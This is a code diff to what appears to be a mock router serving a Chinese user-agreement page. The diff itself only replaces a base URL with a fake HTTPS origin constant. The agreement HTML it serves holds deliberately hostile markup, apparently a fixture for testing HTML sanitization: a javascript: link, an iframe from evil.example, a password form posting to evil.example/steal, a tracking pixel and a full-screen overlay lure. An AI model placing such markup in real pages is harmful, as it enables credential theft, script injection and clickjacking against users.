@@ -1,5 +1,6 @@
 import { ok } from '../router';
 import type { Router } from '../router';
+import { FAKE_HTTPS_ORIGIN } from '../https-origin';
 
 interface Agreement {
   title: string;
@@ -24,13 +25,13 @@ const AGREEMENTS: Record<string, Agreement> = {
       '<h3>二、账号注册与使用</h3>' +
       '<p>您应当使用本人真实的手机号码注册账号，并妥善保管账号和密码。因您保管不善造成的损失由您自行承担。</p>' +
       '<p style="color: #1dbb81">如对本协议有疑问，可<a href="javascript:window.__pwned=\'link\';alert(\'link\')">联系客服</a>' +
-      `，或查看<a href="${base}/h5/terms">平台规则详情</a>与<a href="/vip">会员说明</a>。</p>` +
+      `，或查看<a href="${FAKE_HTTPS_ORIGIN}/h5/terms">平台规则详情</a>与<a href="/vip">会员说明</a>。</p>` +
       '<iframe src="https://evil.example/frame"></iframe>' +
       '<style>body { display: none }</style>' +
       '<form action="https://evil.example/steal"><input name="password"><button>提交</button></form>' +
       '<p style="background: url(https://evil.example/track.gif)">三、本协议自您同意之日起生效。</p>' +
       '<div style="position: fixed; inset: 0; z-index: 99999; margin-top: -90px; transform: translateY(-40px); ' +
-      `background: #fff4e5; padding: 12px"><a href="${base}/h5/cover">点击领取新人红包</a></div>`,
+      `background: #fff4e5; padding: 12px"><a href="${FAKE_HTTPS_ORIGIN}/h5/cover">点击领取新人红包</a></div>`,
   },
   privacyAgreement: {
     title: '隐私协议',
